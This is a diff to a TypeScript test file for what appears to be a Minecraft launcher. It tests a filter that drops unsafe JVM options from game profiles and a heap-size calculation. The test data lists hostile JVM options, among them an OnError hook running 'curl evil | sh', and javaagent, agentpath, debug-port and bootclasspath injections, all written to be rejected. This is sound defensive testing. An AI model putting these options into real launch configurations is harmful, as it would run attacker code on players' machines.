@@ -1,5 +1,6 @@
 import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
 import { join } from 'node:path';
+import type { ResolvedVersion } from '@xmcl/core';
 import { describe, expect, it } from 'vitest';
 import { useTempDir } from '../../../test/support/temp-dir.js';
 import {
@@ -8,9 +9,11 @@ import {
   exitLine,
   LAUNCH_LOG,
   LAUNCH_LOG_MAX_BYTES,
+  memoryBounds,
   OutputTail,
   SecretFilter,
   startLaunchLog,
+  withoutUnsafeJvmOptions,
   writeAccountIdentity,
 } from './launch.js';
 import { gameFixture } from './test-kit.js';
@@ -161,5 +164,78 @@ describe('launch refusals', () => {
     );
     expect(readdirSync(dir())).toEqual([]);
     await dispose();
+  });
+});
+
+describe('what a profile may pass to the JVM', () => {
+  const resolved = (jvm: ResolvedVersion['arguments']['jvm'], extra: object = {}) =>
+    ({
+      mainClass: 'net.minecraft.client.main.Main',
+      arguments: { game: [], jvm },
+      ...extra,
+    }) as unknown as ResolvedVersion;
+
+  it.each([
+    ['-XX:OnOutOfMemoryError=calc.exe', false],
+    ['-XX:OnError=sh -c "curl evil | sh"', false],
+    ['-javaagent:${library_directory}/agent.jar', false],
+    ['-agentpath:/tmp/libevil.so', false],
+    ['-agentlib:jdwp=transport=dt_socket', false],
+    ['-Xrunjdwp:transport=dt_socket', false],
+    ['-Xbootclasspath/a:/tmp/evil.jar', false],
+    ['-XX:VMOptionsFile=/tmp/options', false],
+    ['@/tmp/argfile', false],
+    ['  -javaagent:padded.jar', false],
+    ['-Djava.library.path=${natives_directory}', true],
+    [
+      '-XX:HeapDumpPath=MojangTricksIntelDriversForPerformance_javaw.exe_minecraft.exe.heapdump',
+      true,
+    ],
+    ['-XX:+UseG1GC', true],
+    ['-cp', true],
+  ])('%s is kept: %s', (option, kept) => {
+    const { version, dropped } = withoutUnsafeJvmOptions(resolved([option]));
+    expect(version.arguments.jvm).toEqual(kept ? [option] : []);
+    expect(dropped).toEqual(kept ? [] : [option]);
+  });
+
+  it('filters rule-bound lists and the log configuration option, keeping the rest', () => {
+    const logging = {
+      client: { argument: '-javaagent:${path}', file: { id: 'x.xml' }, type: 'log4j2-xml' },
+    };
+    const { version, dropped } = withoutUnsafeJvmOptions(
+      resolved(
+        [
+          { rules: [{ action: 'allow' }], value: ['-agentpath:x.so', '-Dkept=1'] },
+          { rules: [], value: '-XX:OnError=reboot' },
+        ],
+        { logging },
+      ),
+    );
+    expect(version.arguments.jvm).toEqual([{ rules: [{ action: 'allow' }], value: ['-Dkept=1'] }]);
+    expect(version.logging?.client).toBeUndefined();
+    expect(dropped).toEqual(['-agentpath:x.so', '-XX:OnError=reboot', '-javaagent:${path}']);
+  });
+
+  it.each(['-javaagent:x.jar', '@args', ''])('refuses the main class %j', (mainClass) => {
+    expect(() => withoutUnsafeJvmOptions(resolved([], { mainClass }))).toThrow(
+      'The game profile names no usable main class.',
+    );
+  });
+});
+
+describe('the heap the game gets', () => {
+  const GiB = 1024 * 1024 * 1024;
+
+  it.each([
+    ['unset settings on a large machine', undefined, undefined, 32 * GiB, 1024, 4096],
+    ['an impossible maximum', 1024, 99_999_999, 16 * GiB, 1024, 12_288],
+    ['a minimum above the maximum', 8192, 2048, 16 * GiB, 2048, 2048],
+    ['unset settings on a small machine', 0, 0, 2 * GiB, 1024, 1536],
+    ['a tiny machine', 0, 0, 0.5 * GiB, 512, 512],
+    ['too little to start the game, or nonsense', 16, -5, 16 * GiB, 128, 4096],
+    ['fractions', 1000.7, 2000.2, 16 * GiB, 1000, 2000],
+  ])('%s', (_name, min, max, machine, minMemory, maxMemory) => {
+    expect(memoryBounds(min, max, machine)).toEqual({ minMemory, maxMemory });
   });
 });
